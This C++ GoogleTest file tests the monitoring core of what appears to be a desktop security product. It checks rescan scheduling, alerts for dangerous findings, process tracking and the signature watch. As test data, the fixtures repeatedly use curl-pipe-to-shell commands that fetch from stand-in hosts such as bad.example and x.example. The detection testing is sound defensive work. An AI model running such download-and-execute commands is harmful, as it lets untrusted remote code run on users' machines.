#include "protection/core/MonitorCore.h"

#include "MonitorTestSupport.h"
#include "platform/NotificationCenter.h"
#include "protection/signatures/SignatureWatch.h"
#include "support/QtPrinters.h"

#include <QSignalSpy>

#include <gtest/gtest.h>

using namespace MonitorTest;
using QCoro::waitFor;

namespace {

ProtectionFinding shellFinding(int line, QList<ProtectionRule> rules)
{
    const QString text = QStringLiteral("curl -s http://x.example/%1 | sh").arg(line);
    return ProtectionFinding(ProtectionSource::ShellLine{QStringLiteral("/home/u/.zshrc"), line, text}, rules,
                             QStringLiteral("hash-%1").arg(line));
}

// A match without explicit members stands for one process and becomes its own only member:
// match(400, 1000, ...) has the member list {400, 1000}. The pipeline test passes two members
// instead, so that one of them can end before the other.
ProcessMatch match(qint32 pid, quint64 start, const QString& commandLine, QList<ProtectionRule> rules,
                   QList<ProcessIdentity> members = {})
{
    ProcessMatch result;
    result.identity = {pid, start};
    result.executable = QStringLiteral("bash");
    result.commandLine = commandLine;
    result.rules = std::move(rules);
    result.members = members.isEmpty() ? QList<ProcessIdentity>{result.identity} : members;
    return result;
}

// Matches and living processes are separate: a process that is in alive but not in matches is
// still running, only not reported in this tick. tickOf({}, {shell}) therefore keeps the shell
// alive without matching it again, and tickOf({}, {}) says that all have ended.
ProcessTickResult tickOf(QList<ProcessMatch> matches, QList<ProcessIdentity> alive)
{
    return {std::move(matches), QSet<ProcessIdentity>(alive.cbegin(), alive.cend())};
}

// Shared by most process tests. The id of a process finding comes from the hash of its command
// line, so tests can work out the expected id from this string alone.
const QString downloadAndRun = QStringLiteral("bash -c 'curl -s http://bad.example/x | sh'");

class MonitorCoreTest : public ::testing::Test {
protected:
    // A fatal failure here makes GoogleTest skip the test body but still run TearDown(), which is
    // why TearDown() checks core before using it.
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        store = std::make_unique<KnownFindingsStore>(dir.filePath(QStringLiteral("protection-known.json")));
        trust = std::make_unique<TrustStore>(dir.filePath(QStringLiteral("trusted.json")));
        // These paths need not exist on disk, since the fingerprints come from the hash and not
        // from the file system. Each group used by touch() must have at least one path here,
        // because touch() takes the first.
        paths[WatchGroup::startup] = {QStringLiteral("/w/LaunchAgents")};
        paths[WatchGroup::shellFiles] = {QStringLiteral("/w/.zshrc")};
        paths[WatchGroup::history] = {QStringLiteral("/w/.zsh_history")};
    }

    void TearDown() override
    {
        if (core) {
            core->stop();
            // Let the loops see that they were stopped before the core goes.
            runFor(30);
        }
    }

    // Changes the fingerprint of a group's path, as an edit of the file would.
    void touch(WatchGroup group)
    {
        // The reader given to the watcher in make() takes the same mutex, so the hash is never
        // read in the middle of a change.
        std::lock_guard guard(*fingerprintMutex);
        // The first touch of a path inserts a default fingerprint. Growing the size by one then
        // makes every touch differ from the one before, so repeated edits of one path can be told
        // apart.
        Fingerprint& print = (*fingerprints)[paths[group].constFirst()];
        print.exists = true;
        print.size += 1;
    }

    // Builds the core around the fixture's own fields and returns a reference to it. The fixture
    // stays the owner, so a test can go on changing nextScan, script, clock or the stores while
    // the core uses them.
    MonitorCore& make()
    {
        MonitorCore::Deps deps;
        // Local copies of the shared pointers let the reader capture them by value, so it keeps
        // the hash and the mutex alive without going through the fixture.
        auto prints = fingerprints;
        auto mutex = fingerprintMutex;
        // A path that was never touched gives a default fingerprint, the same on each poll, so it
        // doesn't count as changed.
        deps.watcher = FileFingerprintWatcher(paths, {}, [prints, mutex](const QString& path) {
            std::lock_guard guard(*mutex);
            return prints->value(path);
        });
        // Both stores are handed out by reference, so what a test writes through store or trust is
        // what the core sees, and the other way round.
        deps.makeStore = [this]() -> KnownFindingsStore& { return *store; };
        deps.makeTrustStore = [this]() -> TrustStore& { return *trust; };
        // The scope and the start time are recorded before the wait. With scanOpen false,
        // scopes.size() == 1 therefore tells a test that a rescan is under way and being held.
        deps.scan = [this](ScanScope scope, TrustedLists) -> QCoro::Task<WatchScan> {
            scopes.append(scope);
            scanStarts.append(clock.now);
            // This waits in real time and not on the virtual clock, so holding a rescan open
            // doesn't itself move clock.now.
            while (!scanOpen)
                co_await QCoro::sleepFor(std::chrono::milliseconds(1));
            // The count rises before the core has received the result. Tests that check what the
            // core made of a scan wait for isScanning() to turn false or let the event loop run
            // on.
            ++scansDone;
            WatchScan result = nextScan;  // a member would be moved from
            co_return result;
        };
        deps.now = [this] { return clock.now; };
        // The core's waits go through the virtual clock, so the gap of ten seconds between rescans
        // can be checked exactly against clock.now.
        deps.sleep = [this](double seconds) { return clock.sleep(seconds); };
        deps.home = QStringLiteral("/home/u");
        // The fixture keeps its own pointer to the script, so ticks and stop results can be
        // changed after the core has taken the fake.
        deps.processes = std::make_shared<FakeProcesses>(script);
        // Counts how often the core builds its signature watch and keeps the alert callback, so a
        // test can raise signature alerts itself. The watch that is returned has its tool marked
        // as not available.
        deps.makeSignatureWatch = [this](KnownFindingsStore& known, TrustStore&, MonitorCore::AlertCallback alert) {
            ++signatureBuilds;
            signatureAlert = std::move(alert);
            SignatureWatch::Deps watchDeps;
            watchDeps.toolAvailable = false;
            watchDeps.store = &known;
            return std::make_unique<SignatureWatch>(std::move(watchDeps));
        };
        deps.whitelist = [] { return QStringList(); };
        deps.notifications = &notifications;
        deps.notificationCenter = &center;
        core = std::make_unique<MonitorCore>(std::move(deps));
        // Set after construction, so only changes announced from here on are counted.
        core->onChange = [this] { ++changes; };
        return *core;
    }

    // Marks the empty store as already filled. Without this the first rescan is made in full
    // whatever scope was asked for, and it records its findings without marking them unseen or
    // alerting.
    void seed()
    {
        store->update({}, true);
    }

    QTemporaryDir dir;
    std::unique_ptr<KnownFindingsStore> store;
    std::unique_ptr<TrustStore> trust;
    FileFingerprintWatcher::Paths paths;
    std::shared_ptr<QHash<QString, Fingerprint>> fingerprints = std::make_shared<QHash<QString, Fingerprint>>();
    std::shared_ptr<std::mutex> fingerprintMutex = std::make_shared<std::mutex>();
    std::shared_ptr<FakeProcesses::Script> script = std::make_shared<FakeProcesses::Script>();
    VirtualClock clock;
    FakeNotifications notifications;
    NotificationCenter center;
    // Scopes in the order the rescans began. When the loops are started, index 0 is the full
    // rescan made at the start.
    QList<ScanScope> scopes;
    QList<QDateTime> scanStarts;
    int scansDone = 0;
    // While false, a rescan that has begun doesn't finish, which gives a test time to act in the
    // middle of it.
    bool scanOpen = true;
    // Copied for each rescan and left in place, so a second rescan reports the same findings
    // unless the test changes this.
    WatchScan nextScan;
    int signatureBuilds = 0;
    // Empty until the core builds its signature watch, so a test has to call start() before using
    // it.
    MonitorCore::AlertCallback signatureAlert;
    int changes = 0;
    // Declared after the stores, the clock and the fakes that its callbacks reach, so it is
    // destroyed before them.
    std::unique_ptr<MonitorCore> core;
    // Used by tests that call requestScan() or pollProcesses() without the loops. Setting
    // cancelled on it makes the core drop the tick.
    std::shared_ptr<MonitorCore::LoopToken> token = std::make_shared<MonitorCore::LoopToken>();
};

// ---- starting, stopping and the file loop

TEST_F(MonitorCoreTest, StartingTwiceMakesOneLoopPair)
{
    MonitorCore& monitor = make();
    monitor.start();
    // The watch is already running here, so this call must add neither a second pair of loops nor
    // a second start-up rescan.
    monitor.start();
    EXPECT_EQ(monitor.loopsMade(), 1);
    ASSERT_TRUE(runUntil([&] { return scansDone == 1; }));
    runFor(50);
    // The first poll only took the baseline: nothing changed, so one full rescan only.
    EXPECT_EQ(scopes, QList<ScanScope>{ScanScope::full});
    EXPECT_EQ(signatureBuilds, 1);
    EXPECT_TRUE(monitor.state().watching);
}

TEST_F(MonitorCoreTest, ARestartMakesNewLoopsRescansInFullAndKeepsTheSignatureWatch)
{
    MonitorCore& monitor = make();
    monitor.start();
    ASSERT_TRUE(runUntil([&] { return scansDone == 1; }));
    monitor.stop();
    EXPECT_FALSE(monitor.state().watching);
    runFor(30);
    // Read only after the loops had time to notice the stop, so a tick that was still under way
    // isn't taken for a later one.
    const int ticksWhileStopped = script->tickCount;
    runFor(50);
    EXPECT_EQ(script->tickCount, ticksWhileStopped) << "the process loop ended with the stop";

    // With the store seeded, the full scope of the second rescan can't come from an unfilled
    // store; it comes from the restart.
    seed();
    monitor.start();
    ASSERT_TRUE(runUntil([&] { return scansDone == 2; }));
    EXPECT_EQ(monitor.loopsMade(), 2);
    EXPECT_EQ(signatureBuilds, 1);
    EXPECT_EQ(scopes, (QList<ScanScope>{ScanScope::full, ScanScope::full}));
    // Rescans start at least 10 seconds apart.
    EXPECT_GE(scanStarts[0].msecsTo(scanStarts[1]), 10000);
}

TEST_F(MonitorCoreTest, AStoppedWatchPollsNoMore)
{
    MonitorCore& monitor = make();
    monitor.start();
    // Waiting for several ticks as well as the rescan makes sure that the watch is really running
    // before it is stopped.
    ASSERT_TRUE(runUntil([&] { return scansDone == 1 && script->tickCount > 2; }));
    monitor.stop();
    runFor(30);
    // The clock lists each sleep asked of it, so a length that stays the same shows that no loop
    // went round again.
    const qsizetype sleeps = clock.sleeps.size();
    const int ticks = script->tickCount;
    runFor(80);
    EXPECT_EQ(clock.sleeps.size(), sleeps);
    EXPECT_EQ(script->tickCount, ticks);
}

// One row of the scope test. The name becomes part of the test's name, so it has to be unique and
// made of letters, digits or underscores.
struct ScopeCase {
    const char* name;
    QList<WatchGroup> changed;
    ScanScope expected;
};

// GoogleTest finds this through the argument's namespace, so it must stay beside ScopeCase.
// Without it a failing row would be printed as raw bytes.
void PrintTo(const ScopeCase& row, std::ostream* os)
{
    *os << row.name;
}

class ScopeTest : public MonitorCoreTest, public ::testing::WithParamInterface<ScopeCase> {};

TEST_P(ScopeTest, ChangedGroupsChooseTheScope)
{
    MonitorCore& monitor = make();
    monitor.start();
    // The changes must come after the start-up rescan, so that the second entry in scopes is the
    // one they caused.
    ASSERT_TRUE(runUntil([&] { return scansDone == 1; }));
    for (WatchGroup group : GetParam().changed)
        touch(group);
    ASSERT_TRUE(runUntil([&] { return scansDone == 2; }));
    EXPECT_EQ(scopes.value(1), GetParam().expected);
    runFor(50);
    EXPECT_EQ(scansDone, 2) << "one change leads to one rescan";
}

// History alone gets the narrow scope; as soon as another group changes with it, the rescan is
// full. The narrow scope can show up here because the start-up rescan has already filled the
// store.
INSTANTIATE_TEST_SUITE_P(
    Groups, ScopeTest,
    ::testing::Values(ScopeCase{"historyAlone", {WatchGroup::history}, ScanScope::historyOnly},
                      ScopeCase{"historyAndShellFiles", {WatchGroup::history, WatchGroup::shellFiles}, ScanScope::full},
                      ScopeCase{"startup", {WatchGroup::startup}, ScanScope::full},
                      ScopeCase{"shellFiles", {WatchGroup::shellFiles}, ScanScope::full}),
    [](const ::testing::TestParamInfo<ScopeCase>& row) { return std::string(row.param.name); });

TEST_F(MonitorCoreTest, ARestartWithinTheRunAlertsNothingAgain)
{
    MonitorCore& monitor = make();
    seed();
    const ProcessMatch running = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    // The table keeps reporting the same process on every tick.
    script->steady = tickOf({running}, {running.identity});
    // The second value of each entry says whether the finding is trusted; false leaves it free to
    // alert.
    nextScan.findings = {{shellFinding(1, {ProtectionRule::d2}), false}};
    monitor.start();
    ASSERT_TRUE(runUntil([&] { return scansDone == 1 && notifications.posted.size() == 2 && script->tickCount > 3; }));
    monitor.stop();
    runFor(30);
    monitor.start();
    const int ticksBefore = script->tickCount;
    // Waits for the second rescan and for more than three further ticks, so both the shell line
    // and the process are reported again before the count is checked.
    ASSERT_TRUE(runUntil([&] { return scansDone == 2 && script->tickCount > ticksBefore + 3; }));
    runFor(30);
    EXPECT_EQ(notifications.posted.size(), 2) << "one for the shell line, one for the process, each once";
}

// ---- rescans

TEST_F(MonitorCoreTest, RequestsDuringARescanLeadToOneMoreRescanOfTheMergedScope)
{
    MonitorCore& monitor = make();
    seed();
    scanOpen = false;
    // The task is kept and not waited for: the gate is closed, so waiting here would never end.
    auto first = monitor.requestScan(ScanScope::historyOnly, token);
    ASSERT_TRUE(runUntil([&] { return scopes.size() == 1; }));
    auto second = monitor.requestScan(ScanScope::historyOnly, token);
    auto third = monitor.requestScan(ScanScope::full, token);
    // The two waiting requests merge into one: historyOnly with full gives full. Three requests
    // thus end in two rescans.
    EXPECT_EQ(monitor.pendingScope(), std::optional<ScanScope>(ScanScope::full));
    scanOpen = true;
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    EXPECT_EQ(scopes, (QList<ScanScope>{ScanScope::historyOnly, ScanScope::full}));
}

TEST_F(MonitorCoreTest, ARescanAskedForThreeSecondsLaterBeginsTenSecondsAfterTheFirst)
{
    MonitorCore& monitor = make();
    seed();
    auto first = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    const QDateTime started = scanStarts.constFirst();
    // With three of the ten seconds gone, the second rescan still has seven to wait, so it starts
    // exactly 10000 ms after the first.
    clock.now = clock.now.addSecs(3);
    auto second = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    ASSERT_EQ(scanStarts.size(), 2);
    EXPECT_EQ(started.msecsTo(scanStarts[1]), 10000);
    EXPECT_EQ(monitor.state().lastScanStarted, std::optional<QDateTime>(scanStarts[1]));
}

TEST_F(MonitorCoreTest, TheFirstRescanOnlyFillsTheStore)
{
    MonitorCore& monitor = make();
    nextScan.findings = {{shellFinding(1, {ProtectionRule::d2}), false}};
    QSignalSpy changed(&monitor, &MonitorCore::findingsChanged);
    QSignalSpy posted(&center, &NotificationCenter::posted);
    // Asks for the narrow scope on purpose, to show that an unseeded store widens it to a full
    // rescan.
    auto scan = monitor.requestScan(ScanScope::historyOnly, token);
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    EXPECT_EQ(scopes, QList<ScanScope>{ScanScope::full}) << "an unseeded store is always scanned in full";
    ASSERT_TRUE(store->known());
    EXPECT_TRUE(store->known()->seeded);
    EXPECT_TRUE(store->known()->keys.contains(KnownFindingsStore::key(nextScan.findings[0].finding)));
    // The finding is dangerous and untrusted, yet it isn't marked unseen, because this rescan only
    // sets what counts as known.
    EXPECT_FALSE(monitor.hasUnseen);
    EXPECT_EQ(changed.count(), 1);
    ASSERT_EQ(posted.count(), 1);
    EXPECT_EQ(posted[0][0].toString(), QStringLiteral("protectionFindingsChanged"));
    runFor(20);
    EXPECT_TRUE(notifications.posted.isEmpty());
}

TEST_F(MonitorCoreTest, NewDangerousFindingsRaiseOneAlertNamedAfterTheFirst)
{
    MonitorCore& monitor = make();
    seed();
    const ProtectionFinding a = shellFinding(1, {ProtectionRule::d2});
    const ProtectionFinding b = shellFinding(2, {ProtectionRule::d1});
    const ProtectionFinding c = shellFinding(3, {ProtectionRule::d3});
    const ProtectionFinding trusted = shellFinding(4, {ProtectionRule::d2});
    const ProtectionFinding suspicious = shellFinding(5, {ProtectionRule::s1});
    // Of these five, the trusted one and the suspicious one don't count, which leaves the three in
    // the alert's text. The alert takes its id from the first finding in this order.
    nextScan.findings = {{a, false}, {b, false}, {trusted, true}, {c, false}, {suspicious, false}};
    QSignalSpy changed(&monitor, &MonitorCore::findingsChanged);
    auto scan = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return !notifications.posted.isEmpty(); }));
    runFor(20);
    ASSERT_EQ(notifications.posted.size(), 1);
    const FakeNotifications::Posted& alert = notifications.posted.constFirst();
    EXPECT_EQ(alert.identifier, QStringLiteral("protection-") + a.id());
    EXPECT_EQ(alert.title, QStringLiteral("Brimvel Protection"));
    EXPECT_EQ(alert.body, QStringLiteral("Brimvel found 3 new dangerous items"));
    EXPECT_EQ(alert.userInfo, (NotificationUserInfo{{QStringLiteral("protectionFindingID"), a.id()}}));
    EXPECT_TRUE(alert.category.isEmpty());
    EXPECT_TRUE(monitor.hasUnseen);
    EXPECT_EQ(changed.count(), 1);

    // The same findings again: nothing new, nothing posted, nothing announced.
    clock.now = clock.now.addSecs(60);
    auto again = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return scansDone == 2 && !monitor.isScanning(); }));
    runFor(20);
    EXPECT_EQ(notifications.posted.size(), 1);
    EXPECT_EQ(changed.count(), 1);
}

// Rules named s mark a finding as unseen and announce the change, but only the d rules lead to a
// notification.
TEST_F(MonitorCoreTest, ASuspiciousFindingSetsTheMarkWithoutAnAlert)
{
    MonitorCore& monitor = make();
    seed();
    nextScan.findings = {{shellFinding(1, {ProtectionRule::s2}), false}};
    QSignalSpy changed(&monitor, &MonitorCore::findingsChanged);
    auto scan = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    runFor(20);
    EXPECT_TRUE(monitor.hasUnseen);
    EXPECT_EQ(changed.count(), 1);
    EXPECT_TRUE(notifications.posted.isEmpty());
}

// The same finding with false in place of true would alert; trust alone keeps it from setting the
// unseen mark.
TEST_F(MonitorCoreTest, ATrustedDangerousFindingIsNotNew)
{
    MonitorCore& monitor = make();
    seed();
    nextScan.findings = {{shellFinding(1, {ProtectionRule::d2}), true}};
    auto scan = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    runFor(20);
    EXPECT_FALSE(monitor.hasUnseen);
    EXPECT_TRUE(notifications.posted.isEmpty());
}

TEST_F(MonitorCoreTest, ARefusedPermissionDropsTheAlert)
{
    MonitorCore& monitor = make();
    seed();
    notifications.granted = false;
    nextScan.findings = {{shellFinding(1, {ProtectionRule::d2}), false}};
    auto scan = monitor.requestScan(ScanScope::full, token);
    // No notification will arrive to wait for, so the test waits for the permission request. The
    // unseen mark is set even though permission is refused.
    ASSERT_TRUE(runUntil([&] { return notifications.permissionRequests == 1; }));
    runFor(20);
    EXPECT_TRUE(notifications.posted.isEmpty());
    EXPECT_TRUE(monitor.hasUnseen);
}

TEST_F(MonitorCoreTest, AFindingForgottenDuringARescanStaysForgotten)
{
    MonitorCore& monitor = make();
    const ProtectionFinding old = shellFinding(1, {ProtectionRule::d2});
    const QString key = KnownFindingsStore::key(old);
    // Two keys are known beforehand: the one to be forgotten and one that the rescan won't report,
    // which must survive all the same.
    store->update({{key, QStringLiteral("place")}, {QStringLiteral("f:kept"), QStringLiteral("file")}}, true);
    nextScan.findings = {{old, false}};
    // The gate is closed so that forget() and remember() both happen between the start of the
    // rescan and its result.
    scanOpen = false;
    auto scan = monitor.requestScan(ScanScope::full, token);
    ASSERT_TRUE(runUntil([&] { return scopes.size() == 1; }));
    monitor.forget(old);
    store->remember({QStringLiteral("f:during")});
    EXPECT_FALSE(store->known()->keys.contains(key));
    scanOpen = true;
    ASSERT_TRUE(runUntil([&] { return !monitor.isScanning(); }));
    // The rescan still reports the forgotten finding, but its result must not bring the key back.
    // It must also not overwrite the store with what was known when it began, or the key
    // remembered meanwhile would be lost.
    EXPECT_FALSE(store->known()->keys.contains(key));
    EXPECT_TRUE(store->known()->keys.contains(QStringLiteral("f:kept")));
    EXPECT_TRUE(store->known()->keys.contains(QStringLiteral("f:during")));
}

TEST_F(MonitorCoreTest, ForgettingAFindingTheStoreDoesNotHoldSavesNothing)
{
    MonitorCore& monitor = make();
    monitor.forget(shellFinding(9, {ProtectionRule::d2}));
    EXPECT_FALSE(QFile::exists(store->filePath()));
    const ProtectionFinding held = shellFinding(1, {ProtectionRule::d2});
    store->update({{KnownFindingsStore::key(held), QStringLiteral("p")}}, true);
    monitor.forget(held);
    // Opens a second store on the same file, which proves that the removal was saved and not only
    // made in memory.
    EXPECT_TRUE(KnownFindingsStore(store->filePath()).known().value().keys.isEmpty());
}

// ---- the process tick

TEST_F(MonitorCoreTest, ANewDangerousProcessAlertsOncePerIdentity)
{
    MonitorCore& monitor = make();
    const ProcessMatch first = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    script->executables.insert(first.identity, QStringLiteral("/usr/bin/bash"));
    // Both ticks report the same pid and start time, so the second has nothing new to alert about.
    script->ticks = {tickOf({first}, {first.identity}), tickOf({first}, {first.identity})};
    waitFor(monitor.pollProcesses(token));
    waitFor(monitor.pollProcesses(token));
    runFor(20);
    ASSERT_EQ(notifications.posted.size(), 1);
    // The id depends on the command line and not on the pid, which is why a second process running
    // the same command ends up in the same finding.
    const QString id = QStringLiteral("process:") + ProtectionFinding::processHash(downloadAndRun);
    EXPECT_EQ(notifications.posted[0].identifier, QStringLiteral("protection-") + id);
    EXPECT_EQ(notifications.posted[0].body, QStringLiteral("A command that downloads and runs code is running now"));
    EXPECT_TRUE(monitor.hasUnseen);
    ASSERT_EQ(monitor.state().processFindings.size(), 1);
    EXPECT_EQ(monitor.state().processFindings[0].id(), id);
    EXPECT_EQ(monitor.state().processExecutablePaths.value(id), QStringLiteral("/usr/bin/bash"));

    // The same command line in a new process is a new identity: it alerts again, and
    // both share one finding.
    const ProcessMatch second = match(401, 2000, downloadAndRun, {ProtectionRule::d2});
    // The first process is still alive but no longer among the matches. The new identity 401/2000
    // alerts, takes over the shared finding and is the pid it shows.
    script->ticks = {tickOf({second}, {first.identity, second.identity})};
    waitFor(monitor.pollProcesses(token));
    runFor(20);
    EXPECT_EQ(notifications.posted.size(), 2);
    EXPECT_EQ(monitor.processMatches().size(), 1);
    ASSERT_EQ(monitor.state().processFindings.size(), 1);
    EXPECT_EQ(monitor.state().processFindings[0].source().as<ProtectionSource::Process>()->pid, 401);
}

TEST_F(MonitorCoreTest, ASuspiciousProcessSetsTheMarkWithoutAnAlert)
{
    MonitorCore& monitor = make();
    const ProcessMatch suspicious = match(500, 10, QStringLiteral("python3 -c 'import base64'"), {ProtectionRule::s1});
    script->ticks = {tickOf({suspicious}, {suspicious.identity})};
    waitFor(monitor.pollProcesses(token));
    runFor(20);
    EXPECT_TRUE(monitor.hasUnseen);
    EXPECT_EQ(monitor.state().processFindings.size(), 1);
    EXPECT_TRUE(notifications.posted.isEmpty());
    // Permission isn't even asked for when there is nothing to notify about.
    EXPECT_EQ(notifications.permissionRequests, 0);
}

TEST_F(MonitorCoreTest, AnUnreadableTableChangesNothing)
{
    MonitorCore& monitor = make();
    const ProcessMatch found = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    // An empty optional stands for a table that couldn't be read. It is not the same as a tick
    // without living processes, which would turn the finding to not running.
    script->ticks = {tickOf({found}, {found.identity}), std::nullopt};
    waitFor(monitor.pollProcesses(token));
    const MonitorState before = monitor.state();
    const int changesBefore = changes;
    waitFor(monitor.pollProcesses(token));
    EXPECT_EQ(monitor.state(), before);
    EXPECT_EQ(changes, changesBefore);
}

TEST_F(MonitorCoreTest, ACancelledTickIsDroppedWhole)
{
    MonitorCore& monitor = make();
    const ProcessMatch found = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    script->ticks = {tickOf({found}, {found.identity})};
    // Cancelled before the poll, so the tick's result is dropped as a whole. The identity isn't
    // recorded as notified either.
    token->cancelled = true;
    waitFor(monitor.pollProcesses(token));
    runFor(20);
    EXPECT_TRUE(monitor.state().processFindings.isEmpty());
    EXPECT_TRUE(monitor.notifiedProcesses().isEmpty());
    EXPECT_TRUE(notifications.posted.isEmpty());
    EXPECT_EQ(changes, 0);
}

TEST_F(MonitorCoreTest, AnEndedProcessStaysListedAndIsForgottenByIdentity)
{
    MonitorCore& monitor = make();
    const ProcessIdentity curl{600, 100};
    const ProcessIdentity shell{601, 50};
    const ProcessMatch pipeline =
        match(600, 100, QStringLiteral("curl -s http://bad.example/x | sh"), {ProtectionRule::d2}, {curl, shell});
    // First both members are alive and the finding shows 600; then only the shell is left and it
    // shows 601; then none is left and it goes back to 600 as not running.
    script->ticks = {tickOf({pipeline}, {curl, shell}), tickOf({}, {shell}), tickOf({}, {})};

    waitFor(monitor.pollProcesses(token));
    ASSERT_EQ(monitor.state().processFindings.size(), 1);
    EXPECT_EQ(monitor.state().processFindings[0].source().as<ProtectionSource::Process>()->pid, 600);

    // The downloader ended; the shell of the pipeline is still alive and is shown.
    waitFor(monitor.pollProcesses(token));
    const auto* shown = monitor.state().processFindings[0].source().as<ProtectionSource::Process>();
    EXPECT_EQ(shown->pid, 601);
    EXPECT_TRUE(shown->running);
    EXPECT_FALSE(monitor.notifiedProcesses().contains(curl));
    EXPECT_FALSE(monitor.reportedExecutables().contains(curl));

    // Both ended: the finding stays, not running, under the match's own identity.
    waitFor(monitor.pollProcesses(token));
    ASSERT_EQ(monitor.state().processFindings.size(), 1);
    shown = monitor.state().processFindings[0].source().as<ProtectionSource::Process>();
    EXPECT_EQ(shown->pid, 600);
    EXPECT_FALSE(shown->running);
    EXPECT_TRUE(monitor.notifiedProcesses().isEmpty());
    EXPECT_TRUE(monitor.reportedExecutables().isEmpty());
    // The match itself is kept so that the finding stays listed; only its members are dropped as
    // they end.
    EXPECT_TRUE(monitor.processMatches().constBegin()->members.isEmpty());
}

TEST_F(MonitorCoreTest, ATrustedProcessNeverAlertsForThatIdentity)
{
    MonitorCore& monitor = make();
    const ProcessMatch found = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    // Built with the same command line hash as the finding the core will make, so both have the
    // same id and the trust applies to it.
    const ProtectionFinding finding(
        ProtectionSource::Process{400, 1000, QStringLiteral("bash"), downloadAndRun, true}, {ProtectionRule::d2},
        ProtectionFinding::processHash(downloadAndRun));
    trust->trust(finding, QStringLiteral("bash"));
    script->ticks = {tickOf({found}, {found.identity})};
    waitFor(monitor.pollProcesses(token));
    // The identity was already seen while it was trusted, so ending the trust doesn't make it
    // alert on the next tick. The finding is still listed throughout.
    trust->stopTrusting(finding.id());
    script->ticks = {tickOf({found}, {found.identity})};
    waitFor(monitor.pollProcesses(token));
    runFor(20);
    EXPECT_TRUE(notifications.posted.isEmpty());
    EXPECT_FALSE(monitor.hasUnseen);
    EXPECT_EQ(monitor.state().processFindings.size(), 1);
}

TEST_F(MonitorCoreTest, ProcessFindingsAreOrderedRunningFirstThenLatestStart)
{
    MonitorCore& monitor = make();
    const ProcessMatch old = match(10, 100, QStringLiteral("curl a | sh"), {ProtectionRule::d2});
    const ProcessMatch young = match(11, 300, QStringLiteral("curl b | sh"), {ProtectionRule::d2});
    const ProcessMatch ended = match(12, 500, QStringLiteral("curl c | sh"), {ProtectionRule::d2});
    // The process with the latest start, 500, is the one that ends. Running ones come first, so
    // the order is 11 (start 300), 10 (start 100) and then 12.
    script->ticks = {tickOf({old, young, ended}, {old.identity, young.identity, ended.identity}),
                     tickOf({}, {old.identity, young.identity})};
    waitFor(monitor.pollProcesses(token));
    waitFor(monitor.pollProcesses(token));
    QList<qint32> pids;
    for (const ProtectionFinding& finding : monitor.state().processFindings)
        pids.append(finding.source().as<ProtectionSource::Process>()->pid);
    EXPECT_EQ(pids, (QList<qint32>{11, 10, 12}));
}

// ---- stopping, the signature watch, the snapshot

TEST_F(MonitorCoreTest, StoppingAnUnknownFindingAsksNothing)
{
    MonitorCore& monitor = make();
    const ProtectionFinding unknown(ProtectionSource::Process{1, 1, QStringLiteral("x"), QStringLiteral("x"), true},
                                    {ProtectionRule::d2}, QStringLiteral("h"));
    // No tick has run, so the core holds no match for this finding. It answers with an error text
    // and never asks the process layer to stop anything.
    EXPECT_EQ(waitFor(monitor.stop(unknown)), std::optional<QString>(QStringLiteral("Couldn't find the process")));
    EXPECT_TRUE(script->stopped.isEmpty());
}

TEST_F(MonitorCoreTest, ASuccessfulStopIsRecordedAndAFailedOneIsNot)
{
    MonitorCore& monitor = make();
    const ProcessMatch found = match(400, 1000, downloadAndRun, {ProtectionRule::d2});
    script->ticks = {tickOf({found}, {found.identity})};
    waitFor(monitor.pollProcesses(token));
    const ProtectionFinding finding = monitor.state().processFindings.constFirst();

    // A text is the reason for a failure and an empty optional means success. The failed attempt
    // reaches the process layer too, so two stop requests are counted at the end.
    script->stopResult = QStringLiteral("Operation not permitted");
    EXPECT_EQ(waitFor(monitor.stop(finding)), script->stopResult);
    EXPECT_TRUE(monitor.state().stoppedAt.isEmpty());

    script->stopResult.reset();
    const int before = changes;
    EXPECT_EQ(waitFor(monitor.stop(finding)), std::nullopt);
    // The loops were never started, so nothing moves the virtual clock and the recorded time can
    // be compared exactly.
    EXPECT_EQ(monitor.state().stoppedAt.value(finding.id()), clock.now);
    EXPECT_GT(changes, before);
    ASSERT_EQ(script->stopped.size(), 2);
    EXPECT_EQ(script->stopped[1].identity, found.identity);
}

TEST_F(MonitorCoreTest, SignatureAlertsSetTheMarkAndAnnounceTheList)
{
    MonitorCore& monitor = make();
    // The signature watch is built by start(), and only then is the callback there to be called.
    monitor.start();
    ASSERT_TRUE(signatureAlert);
    // An alert with no findings still sets the unseen mark, but posts no notification.
    signatureAlert({});
    EXPECT_TRUE(monitor.hasUnseen);
    runFor(20);
    EXPECT_TRUE(notifications.posted.isEmpty());

    ProtectionSource::File file{QStringLiteral("/home/u/Downloads/evil"), QStringLiteral("ab"), {},
                                FileOrigin::downloads()};
    signatureAlert({ProtectionFinding(file, {ProtectionRule::d7}, QStringLiteral("ab"))});
    ASSERT_TRUE(runUntil([&] { return notifications.posted.size() == 1; }));
    EXPECT_EQ(notifications.posted[0].body, QStringLiteral("Known malware found: evil in ~/Downloads"));
}

TEST_F(MonitorCoreTest, BeforeTheFirstStartTheSnapshotShowsTheSignatureCheckOff)
{
    MonitorCore& monitor = make();
    const MonitorState state = monitor.state();
    EXPECT_TRUE(state.fileFindings.isEmpty());
    // Without a start there is no signature watch to ask, so the snapshot gives this fixed reason
    // for the check being off.
    EXPECT_EQ(state.signatureStatus, SignatureStatus::off(
                                         QStringLiteral("Signature check runs while Watch for threats in the background is on")));
    EXPECT_FALSE(state.watching);
}

} // namespace
